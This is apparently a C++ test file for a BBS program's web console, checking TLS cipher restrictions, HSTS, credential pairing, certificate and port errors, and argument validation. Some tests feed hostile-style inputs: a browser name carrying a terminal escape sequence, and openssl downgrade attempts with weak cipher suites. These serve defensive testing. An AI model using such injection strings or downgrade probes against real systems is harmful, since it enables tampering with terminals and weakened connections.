  bbs.web = std::make_unique<Service>(kBin + "/konverso --web 127.0.0.1:" + std::to_string(port) +
                                          " --new-token --home " + bbs.home,
                                      bbs.web_log, bbs.work.path());
  ASSERT_TRUE(WaitForFile(bbs.web_log, "makes another\n"));
  EXPECT_NE(ReadFileBytes(bbs.web_log).find("every paired browser is forgotten"),
            std::string::npos);
  EXPECT_FALSE(Opens(port, "/ws/list", "konverso-auth." + desk));
  out.clear();
  ASSERT_EQ(RunKonverso("--web --list-browsers --home " + bbs.home, &out), 0) << out;
  EXPECT_EQ(out, "no browser is paired\n");
}

TEST(WebConsole, HeadersAsLargeAsBrowsersSendAreRead) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  bbs.StartWeb();
  const int port = bbs.WebPort();
  const std::string credential = CredentialIn(Pair(port, bbs.Code()));
  ASSERT_EQ(credential.size(), 64u);

  // 12 KiB of headers, the host's other cookies among them, and a paired
  // browser's credential: the page, and the console's list.
  const std::string headers = "Cookie: other=" + std::string(6000, 'x') +
                              "; more=" + std::string(3000, 'y') + "\r\n" +
                              "X-Padding: " + std::string(3000, 'z') + "\r\n";
  const std::string page = Request(port, Get("/", headers));
  EXPECT_TRUE(page.starts_with("HTTP/1.1 200")) << page.substr(0, 200);
  EXPECT_TRUE(Opens(port, "/ws/list", "konverso-auth." + credential, headers));
}

// One request over TLS, as Request does it in the clear.
std::string TlsRequest(int port, const std::string& request) {
  SSL_CTX* ctx = SSL_CTX_new(TLS_client_method());
  const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_port = htons(static_cast<uint16_t>(port));
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  std::string answer;
  SSL* ssl = SSL_new(ctx);
  if (::connect(fd, reinterpret_cast<sockaddr*>(&a), sizeof a) == 0 && SSL_set_fd(ssl, fd) == 1 &&
      SSL_connect(ssl) == 1 &&
      SSL_write(ssl, request.data(), static_cast<int>(request.size())) > 0) {
    char buf[65536];
    for (int n; (n = SSL_read(ssl, buf, sizeof buf)) > 0;) answer.append(buf, n);
  }
  SSL_free(ssl);
  ::close(fd);
  SSL_CTX_free(ctx);
  return answer;
}

TEST(WebConsole, SpeaksTlsWithACertificateAndWarnsOffLoopbackWithout) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  // Off loopback without TLS: it serves, and says what that means.
  bbs.StartWeb("0.0.0.0:0");
  ASSERT_FALSE(bbs.url.empty());
  EXPECT_NE(ReadFileBytes(bbs.web_log).find("warning: listening on 0.0.0.0 without TLS"),
            std::string::npos)
      << ReadFileBytes(bbs.web_log);
  bbs.web.reset();

  const std::string cert = bbs.work.File("cert.pem"), key = bbs.work.File("key.pem");
  ASSERT_EQ(std::system(("openssl req -x509 -newkey rsa:2048 -nodes -days 1 -subj /CN=localhost "
                         "-keyout " +
                         key + " -out " + cert + " 2>/dev/null")
                            .c_str()),
            0);
  bbs.AddSettings("[web]\ncert = " + cert + "\nkey = " + key + "\n");
  bbs.url.clear();
  bbs.StartWeb("0.0.0.0:0");
  ASSERT_TRUE(bbs.url.starts_with("https://")) << bbs.url;
  EXPECT_EQ(ReadFileBytes(bbs.web_log).find("warning"), std::string::npos);
  const int port = bbs.WebPort();
  EXPECT_TRUE(TlsRequest(port, Get("/")).starts_with("HTTP/1.1 200"));
  // Nothing in the clear on the TLS port.
  EXPECT_FALSE(Request(port, Get("/"), 2000).starts_with("HTTP/1.1 200"));
}

// What `openssl s_client` makes of the port: its output, and *ok when the
// handshake was made.
std::string SClient(int port, const std::string& options, bool* ok) {
  std::string out;
  FILE* p = ::popen(("echo | openssl s_client -connect 127.0.0.1:" + std::to_string(port) + " " +
                     options + " 2>&1")
                        .c_str(),
                    "r");
  char buf[4096];
  for (size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
  const int status = ::pclose(p);
  *ok = WEXITSTATUS(status) == 0 && out.find("Cipher is (NONE)") == std::string::npos;
  return out;
}

std::string MakeCert(Bbs& bbs, const std::string& name) {
  const std::string cert = bbs.work.File(name + ".pem"), key = bbs.work.File(name + ".key");
  EXPECT_EQ(std::system(("openssl req -x509 -newkey rsa:2048 -nodes -days 1 -subj /CN=localhost "
                         "-keyout " +
                         key + " -out " + cert + " 2>/dev/null")
                            .c_str()),
            0);
  return cert;
}

TEST(WebConsole, TlsOffersOnlyForwardSecrecyAndAeadWithHstsAndRedirectsPlainHttp) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  const std::string cert = MakeCert(bbs, "cert");
  bbs.AddSettings("[web]\ncert = " + cert + "\nkey = " + bbs.work.File("cert.key") + "\n");
  bbs.StartWeb();
  const int port = bbs.WebPort();
  struct Case {
    const char* what;
    std::string options;
    bool handshake;
    const char* says;
  };
  const std::vector<Case> cases = {
      {"a client as it comes: TLS 1.3", "", true, "New, TLSv1.3, Cipher is TLS_"},
      {"TLS 1.2: forward secrecy and AEAD", "-tls1_2", true, "Cipher is ECDHE-RSA-AES"},
      {"TLS 1.2 without forward secrecy",
       "-tls1_2 -cipher 'ALL:COMPLEMENTOFALL:!kECDHE:!kDHE:@SECLEVEL=0'", false, ""},
      {"TLS 1.2 with CBC (every suite but the AEAD ones)",
       "-tls1_2 -cipher 'ALL:COMPLEMENTOFALL:!AESGCM:!CHACHA20:!AESCCM:!ARIAGCM:@SECLEVEL=0'",
       false, ""},
      {"TLS 1.1", "-tls1_1 -cipher 'ALL:@SECLEVEL=0'", false, ""},
  };
  for (const Case& c : cases) {
    bool ok = false;
    const std::string out = SClient(port, c.options, &ok);
    EXPECT_EQ(ok, c.handshake) << c.what << ":\n" << out;
    EXPECT_NE(out.find(c.says), std::string::npos) << c.what << ":\n" << out;
  }
  const std::string answer = TlsRequest(port, Get("/"));
  EXPECT_NE(answer.find("\r\nstrict-transport-security: max-age=31536000\r\n"), std::string::npos)
      << answer;
  // Plain HTTP on the TLS port: a short answer that says where to go, the
  // code not passed on.
  const std::string code = bbs.Code();
  const std::string plain =
      Request(port, "GET /?code=" + code + " HTTP/1.1\r\nHost: 127.0.0.1:" + std::to_string(port) +
                        "\r\nConnection: close\r\n\r\n");
  EXPECT_TRUE(plain.starts_with("HTTP/1.1 301")) << plain;
  EXPECT_NE(plain.find("\r\nlocation: https://127.0.0.1:" + std::to_string(port) + "/\r\n"),
            std::string::npos)
      << plain;
  EXPECT_NE(plain.find("This port speaks TLS"), std::string::npos) << plain;
  EXPECT_EQ(plain.find("set-cookie"), std::string::npos) << plain;
  EXPECT_EQ(plain.find(code), std::string::npos) << plain;
  // The code, not spent by that, pairs a browser over TLS.
  const std::string paired =
      TlsRequest(port, Upgrade("/ws/pair", "https://127.0.0.1:" + std::to_string(port), "", port) +
                           PairFrame(code, ""));
  EXPECT_TRUE(paired.starts_with("HTTP/1.1 101")) << paired;
  EXPECT_EQ(CredentialIn(paired).size(), 64u) << paired;
}

TEST(WebConsole, ABadCertificateOrKeyIsNamedWithTheReason) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  const std::string cert = MakeCert(bbs, "cert"), other = MakeCert(bbs, "other");
  const std::string key = bbs.work.File("cert.key");
  struct Case {
    std::string cert, key;
    std::string says;
  };
  const std::vector<Case> cases = {
      {cert, bbs.work.File("none.key"),
       "the key " + bbs.work.File("none.key") + " cannot be read (No such file or directory)"},
      {bbs.work.File("none.pem"), key,
       "the certificate " + bbs.work.File("none.pem") +
           " cannot be read (No such file or directory)"},
      {cert, cert, "the key " + cert + " holds no PEM private key"},
      {key, key, "the certificate " + key + " holds no PEM certificate"},
      {cert, bbs.work.File("other.key"),
       "the key " + bbs.work.File("other.key") + " is not the key of the certificate " + cert},
  };
  const std::string ini = ReadFileBytes(bbs.home + "/RADU.INI");
  for (const Case& c : cases) {
    testing_support::WriteFileBytes(bbs.home + "/RADU.INI",
                                    ini + "\n[web]\ncert = " + c.cert + "\nkey = " + c.key + "\n");
    std::string out;
    EXPECT_EQ(RunKonverso("--web 0 --home " + bbs.home, &out), 1) << out;
    EXPECT_NE(out.find("konverso: cannot serve TLS (RADU.INI [web] cert and key): " + c.says),
              std::string::npos)
        << out;
    EXPECT_EQ(out.find("?code="), std::string::npos) << out;
  }
  (void)other;
}

TEST(WebConsole, APortItCannotBindEndsItAtOnceWithTheReasonAndNoLink) {
  SKIP_WITHOUT_THE_PAGE();
  Bbs bbs;
  // A port another socket listens on.
  const int held = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_in a{};
  a.sin_family = AF_INET;
  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  socklen_t len = sizeof a;
  ASSERT_EQ(::bind(held, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
  ASSERT_EQ(::listen(held, 1), 0);
  ASSERT_EQ(::getsockname(held, reinterpret_cast<sockaddr*>(&a), &len), 0);
  struct Case {
    std::string listen;
    std::string says;
  };
  std::vector<Case> cases = {
      {"127.0.0.1:" + std::to_string(ntohs(a.sin_port)), "cannot listen on 127.0.0.1 port " +
                                                             std::to_string(ntohs(a.sin_port)) +
                                                             ": Address already in use"},
      // An address of no interface of this machine (TEST-NET-1).
      {"192.0.2.1:8023", "cannot listen on 192.0.2.1 port 8023: Cannot assign requested address"},
  };
  if (::geteuid() != 0)
    cases.push_back({"127.0.0.1:443",
                     "cannot listen on 127.0.0.1 port 443: Permission denied "
                     "(a port below 1024 needs root"});
  for (const Case& c : cases) {
    const std::string log = bbs.work.File("web.log");
    Service web(kBin + "/konverso --web " + c.listen + " --home " + bbs.home, log, bbs.work.path());
    EXPECT_EQ(web.Wait(std::chrono::seconds(10)), 1) << c.listen;
    const std::string out = ReadFileBytes(log);
    EXPECT_NE(out.find("konverso: " + c.says + "\n"), std::string::npos) << out;
    EXPECT_EQ(out.find("?code="), std::string::npos) << out;
    EXPECT_FALSE(std::filesystem::exists(bbs.console + "/web.url"));
  }
  ::close(held);
}

TEST(WebConsole, ABadCommandLineOrTokenFileSaysWhatIsWrong) {
  Bbs bbs;
  struct Case {
    std::string args;
    int exit_code;
    const char* says;
  };
  const std::string token_file = bbs.home + "/web.token";
  const std::vector<Case> cases = {
      {"--web", 2, "--web wants [ADDR:]PORT"},
      {"--web localhost:8023", 2, "not \"localhost:8023\""},
      {"--web 70000", 2, "a port from 0 to 65535"},
      {"--web 0 --bogus", 2, "konverso: unknown option --bogus\nusage: konverso --web"},
      {"--web 0 --home", 2, "konverso: --home wants a value\nusage: konverso --web"},
      {"--web 0 8023", 2, "konverso: with --web, 8023 is not understood\nusage:"},
      {"--web 0 --home " + bbs.work.File("none"), 1, "does not exist"},
      {"--web --forget", 2, "konverso: --forget wants a value"},
      {"--web --forget 'my phone'", 2, "--forget wants a browser's name: 1 to 32 letters"},
      {"--web --pair '\x1b]0;x'", 2, "--pair wants a browser's name"},
      {"--web 0 --list-browsers", 2, "they take no port"},
      {"--web --pair --forget x", 2, "go one at a time"},
      {"--web --list-browsers --home " + bbs.work.File("none"), 1, "does not exist"},
  };
  for (const Case& c : cases) {
    std::string out;
    EXPECT_EQ(RunKonverso(c.args, &out), c.exit_code) << c.args << ": " << out;
    EXPECT_NE(out.find(c.says), std::string::npos) << c.args << ": " << out;
  }
  SKIP_WITHOUT_THE_PAGE();
  // A token file that others could read is refused, and left for the
  // sysop to look at.
  std::filesystem::create_directory(bbs.console);
  ::chmod(bbs.console.c_str(), 0700);
  testing_support::WriteFileBytes(token_file, std::string(64, 'a') + "\n");
  ::chmod(token_file.c_str(), 0644);
  std::string out;
  EXPECT_EQ(RunKonverso("--web 0 --home " + bbs.home, &out), 1) << out;
  EXPECT_NE(out.find("can be read by others than you"), std::string::npos) << out;
  EXPECT_EQ(out.find(std::string(64, 'a')), std::string::npos) << out;
}

// A konverso without its page (built without npm, or copied away from it)
// says so and how to get it, before it makes anything.
TEST(WebConsole, WithoutItsPageItSaysHowToGetIt) {
  if (std::filesystem::exists(KONVERSO_INSTALLED_WEB_ASSETS "/index.html"))
    GTEST_SKIP() << "a page is installed on this machine";
  Bbs bbs;
  const std::string bin = bbs.work.File("bin");
  std::filesystem::create_directory(bin);
  std::filesystem::copy_file(kBin + "/konverso", bin + "/konverso");
  FILE* p = ::popen((bin + "/konverso --web 0 --home " + bbs.home + " 2>&1").c_str(), "r");
  std::string out;
  char buf[4096];
  for (size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
  EXPECT_EQ(WEXITSTATUS(::pclose(p)), 1) << out;
  EXPECT_EQ(out, "konverso: the web console's page is not installed (it is not in " + bin +
                     "/web, " + bin +
                     "/../share/konverso/web or " KONVERSO_INSTALLED_WEB_ASSETS
                     "): build konverso where npm is installed (./run deps installs it; the "
                     "page's xterm.js comes from the npm registry), or install the konverso "
                     "package, which ships the page\n");
  EXPECT_FALSE(std::filesystem::exists(bbs.console)) << "nothing made";
}

}  // namespace
